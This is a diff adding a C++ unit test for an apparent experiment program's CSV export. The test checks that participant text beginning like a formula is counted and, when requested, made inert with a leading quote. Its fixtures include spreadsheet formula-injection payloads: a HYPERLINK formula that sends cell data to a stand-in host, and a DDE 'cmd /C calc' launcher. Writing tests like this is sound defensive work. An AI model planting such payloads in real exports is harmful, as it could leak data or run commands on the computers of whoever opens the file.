@@ -1,12 +1,15 @@
 // The CSV export of the result tables.
 #include "results/Export.h"
 
+#include "results/Csv.h"
+
 #include "tests/support/TestDatabase.h"
 #include "platform/headless/HeadlessUi.h"
 #include "database/modDatabase.h"
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <atomic>
 #include <filesystem>
 #include <fstream>
@@ -40,6 +43,70 @@ TEST(Export, FieldsAreQuotedOnlyWhereNeeded) {
   for (const auto &c : cases) {
     SCOPED_TRACE(c.csv);
     EXPECT_EQ(CsvField(c.value), c.csv);
+  }
+}
+
+// Text a participant typed that begins like a formula, beside numbers that begin with a minus:
+// exact bytes by default, inert with TextCells::Inert, and counted by file either way. Only
+// text cells count and change; a negative number the program stored stays a number.
+TEST(Export, TextThatBeginsLikeAFormulaIsCountedAndMadeInertOnRequest) {
+  testing_support::TestDatabase db;
+  const std::string login = "=HYPERLINK(\"http://x.example/?\"&A1,\"click\")";
+  db.exec("INSERT INTO datSubject (Subject, Version, Country, Major, Age) "
+          "VALUES (?, 'A', '@SUM(1+1)*cmd|'' /C calc''!A0', '-1.5', -3)",
+          {store::Value(login)});
+  const char *answers[] = {"+1", "-2", "\tnote", "\rnote", "plain", "a=b"};
+  for (const char *answer : answers)
+    db.exec("INSERT INTO datQuestionnaire (Subject, Version, QuestionNumber, QuestionAnswer) "
+            "VALUES ('plain', 'A', 1, ?)",
+            {store::Value(answer)});
+  db.exec("INSERT INTO datExperimentTrials (Subject, Version, EventID, Trial, AmountInTank, "
+          "UserInFlow) VALUES ('plain', 'A', 1, 1, -1.5, -2)");
+  store::Key key(testing_support::Password);
+  auto opened = store::Database::Open(db.path(), key, store::Access::ReadOnly);
+  ASSERT_TRUE(opened.ok());
+  auto read = [&](const std::string &file) {
+    std::ifstream in(db.folder() + "/" + file, std::ios::binary);
+    std::stringstream text;
+    text << in.rdbuf();
+    return text.str();
+  };
+  const std::vector<std::pair<std::string, long long>> expected = {{"datSubject.csv", 3},
+                                                                   {"datQuestionnaire.csv", 4}};
+  for (TextCells cells : {TextCells::Exact, TextCells::Inert}) {
+    SCOPED_TRACE(cells == TextCells::Exact ? "exact" : "inert");
+    FormulaCells found;
+    ASSERT_TRUE(ExportResults(opened.value(), db.folder(), {}, {}, cells, &found).ok());
+    EXPECT_EQ(found.files, expected);
+    EXPECT_EQ(found.total(), 7);
+    auto subject = ParseCsv(read("datSubject.csv"), "datSubject.csv");
+    auto answered = ParseCsv(read("datQuestionnaire.csv"), "datQuestionnaire.csv");
+    ASSERT_TRUE(subject.ok() && answered.ok());
+    ASSERT_EQ(subject->size(), 2u);
+    const std::string quote = cells == TextCells::Inert ? "'" : "";
+    auto column = [](const std::vector<std::vector<std::string>> &rows, const std::string &name,
+                     size_t row) {
+      const auto &header = rows.at(0);
+      return rows.at(row).at(
+          size_t(std::find(header.begin(), header.end(), name) - header.begin()));
+    };
+    EXPECT_EQ(column(*subject, "Subject", 1), quote + login);
+    EXPECT_EQ(column(*subject, "Country", 1), quote + "@SUM(1+1)*cmd|' /C calc'!A0");
+    EXPECT_EQ(column(*subject, "Major", 1), quote + "-1.5");
+    EXPECT_EQ(column(*subject, "Age", 1), "-3");
+    for (size_t i = 0; i < std::size(answers); ++i) {
+      const bool formula = i < 4;
+      EXPECT_EQ(column(*answered, "QuestionAnswer", i + 1),
+                (formula ? quote : std::string()) + answers[i]);
+    }
+    // Numbers are written bare, whichever way: a spreadsheet reads them as numbers.
+    const std::string events = read("datExperimentTrials.csv");
+    EXPECT_NE(events.find(",-1.5,"), std::string::npos) << events;
+    EXPECT_EQ(events.find("'-"), std::string::npos) << events;
+    if (cells == TextCells::Exact)
+      EXPECT_NE(read("datSubject.csv").find("," + std::string("-1.5") + ","), std::string::npos);
+    else
+      EXPECT_NE(read("datSubject.csv").find(",\"'-1.5\","), std::string::npos);
   }
 }
 
